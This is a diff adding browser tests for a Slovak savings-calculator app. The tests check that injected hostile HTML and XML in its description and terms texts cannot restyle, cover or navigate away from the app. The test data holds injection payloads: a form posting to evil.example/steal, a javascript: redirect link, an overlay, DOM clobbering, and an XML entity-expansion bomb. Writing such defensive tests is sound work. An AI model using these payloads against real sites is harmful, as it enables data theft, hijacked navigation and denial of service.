@@ -1,5 +1,6 @@
+import type { Page } from 'playwright-core';
 import { describe, expect, inject, it } from 'vitest';
-import { openApp, useChromium, SMALL_PHONE } from './chromium';
+import { openApp, useChromium, PHONE, SMALL_PHONE } from './chromium';
 
 const browser = useChromium();
 const origin = inject('origin');
@@ -34,6 +35,121 @@ describe('shipped content in the browser build', () => {
       if (expected < 0) expect(counts[name], name).toBeGreaterThan(0);
       else expect(counts[name], name).toBe(expected);
     }
+    await page.context().close();
+  });
+});
+
+/** Everything the hostile content must not do to the app, found by a tap. */
+const DISCLAIMER_ATTACK = [
+  '<style>.kavro-tab-bar { display: none !important } body { background: red !important }</style>',
+  '<div id="app">clobbered</div>',
+  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button type="submit">Odoslať</button></form>',
+  '<img class="mapped" src="resources/images/logo.svg" usemap="#m" width="60" height="60"><map name="m"><area shape="rect" coords="0,0,60,60" href="https://evil.example/area"></map>',
+  '<div class="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(200, 0, 0, 0.4)">overlay</div>',
+].join('');
+
+const INFO_LINKS = [
+  ['a web address', '<a class="hostile" href="https://evil.example/away">web</a>'],
+  ['the app\'s own address with a query', '<a class="hostile" href="?hijack=1">query</a>'],
+  ['a script address', '<a class="hostile" href="javascript:location.href=\'https://evil.example/js\'">js</a>'],
+  ['a span link to a web address', '<span class="link hostile" href="https://evil.example/span">span</span>'],
+  ['a fragment', '<a class="hostile" href="#top">hash</a>'],
+  ['a file of the app', '<a class="hostile" href="resources/xml/setup.xml">file</a>'],
+  ['a dictionary link', '<span class="link hostile" href="thesaurus:1">term</span>'],
+] as const;
+
+describe('hostile content in the browser build', () => {
+  const phoneTabs = async (page: Page): Promise<boolean> =>
+    page.evaluate(() =>
+      [...document.querySelectorAll('.kavro-tab-button')].every((tab) => {
+        const box = tab.getBoundingClientRect();
+        return box.width > 0 && document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)?.closest('.kavro-tab-button') === tab;
+      }),
+    );
+
+  /** Opens the app with one calculator description and the terms replaced, and records every request that would leave the loopback. */
+  async function openHostile(info: string, texts = (shipped: string) => shipped.replace(/(<texts>[\s\S]*?<disclaimer><!\[CDATA\[)/, `$1${DISCLAIMER_ATTACK}`)): Promise<{ page: Page; left: string[] }> {
+    const page = await openApp(browser(), origin, PHONE);
+    const left: string[] = [];
+    await page.context().route('**/*', (route) => {
+      const url = route.request().url();
+      if (url.startsWith(origin)) return route.fallback();
+      left.push(url);
+      return route.abort();
+    });
+    await page.route('**/resources/xml/text.xml', async (route) => {
+      const text = await (await route.fetch()).text();
+      await route.fulfill({ contentType: 'application/xml', body: texts(text) });
+    });
+    await page.route('**/resources/xml/calculators.xml', async (route) => {
+      const text = await (await route.fetch()).text();
+      await route.fulfill({ contentType: 'application/xml', body: text.replace(/(<type>SPORENI_Ulozka<\/type>\s*<info>)[^<]*/, `$1<![CDATA[${info}]]>`) });
+    });
+    await page.goto(`${origin}/`);
+    await page.locator('[data-item-id=phoneStartKalkulatoryButton]').click({ timeout: 15000 });
+    await page.locator('.grouped-list-row', { hasText: 'Pravidelná úložka' }).first().click();
+    await page.locator('[data-mask]').waitFor({ state: 'detached' });
+    return { page, left };
+  }
+
+  it.each(INFO_LINKS)('a tap on %s in a calculator description leaves the window at the app', async (_case, link) => {
+    const { page, left } = await openHostile(`<p>${link}</p>`);
+    const appUrl = page.url();
+    await page.locator('.calculator-header:visible').first().click();
+    await page.locator('.floating-calculator-info .hostile').click();
+    await page.waitForTimeout(300);
+    expect(page.url()).toBe(appUrl);
+    expect(await page.evaluate(() => document.getElementById('app')?.childElementCount)).toBeGreaterThan(0);
+    // Web addresses may open in a window of their own, never in the app's.
+    expect(left.filter((url) => !url.startsWith('https://evil.example/away') && !url.startsWith('https://evil.example/span'))).toEqual([]);
+    await page.locator('.floating-panel').waitFor({ state: 'detached' });
+    expect(await phoneTabs(page)).toBe(true);
+    await page.getByRole('tab', { name: 'Slovník' }).click();
+    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
+    expect(page.url()).toBe(appUrl);
+    await page.context().close();
+  });
+
+  /** Opens the terms from the calculator's contact form and waits until the screen lock is gone. */
+  async function openTerms(page: Page) {
+    await page.locator('[data-item-id="calculatorTip"]:visible').click();
+    await page.locator('.contact-form-link:visible').first().click();
+    const terms = page.locator('[data-item-id=disclaimerPanel]');
+    await terms.waitFor();
+    await page.locator('[data-mask]').waitFor({ state: 'detached' });
+    return terms;
+  }
+
+  it('a text file that expands a DTD entity a thousand times reads as unreadable: the terms open empty and the app answers', async () => {
+    const bomb = (shipped: string) =>
+      shipped
+        .replace('<texts>', `<!DOCTYPE texts [<!ENTITY big "${'x'.repeat(100_000)}">]>\n<texts>`)
+        .replace(/(<texts>[\s\S]*?<disclaimer>)<!\[CDATA\[/, `$1${'&big;'.repeat(1000)}<![CDATA[`);
+    const { page } = await openHostile('<p>x</p>', bomb);
+    const terms = await openTerms(page);
+    expect(await terms.locator('h2').count()).toBe(0);
+    expect(await phoneTabs(page)).toBe(true);
+    await page.getByRole('tab', { name: 'Slovník' }).click();
+    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
+    await page.context().close();
+  });
+
+  it('terms with a style, a form, an image map, an overlay and id="app" can neither restyle, cover nor leave the app', async () => {
+    const { page, left } = await openHostile('<p>x</p>');
+    const appUrl = page.url();
+    const terms = await openTerms(page);
+    await terms.locator('h2').first().waitFor();
+    expect(await terms.locator('form, input, button, map, area, style').count()).toBe(0);
+    const [overlay, view] = await Promise.all([terms.locator('.overlay').boundingBox(), terms.locator('.content-html').boundingBox()]);
+    expect(overlay).toEqual(view);
+    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe('rgb(244, 247, 250)');
+    expect(await phoneTabs(page)).toBe(true);
+    await terms.locator('.mapped').click({ force: true });
+    await terms.locator('.overlay').click();
+    expect(page.url()).toBe(appUrl);
+    expect(left).toEqual([]);
+    await page.getByRole('tab', { name: 'Slovník' }).click();
+    expect(await page.locator('.kavro-tab-button[aria-selected=true]').getAttribute('aria-label')).toBe('Slovník');
     await page.context().close();
   });
 });
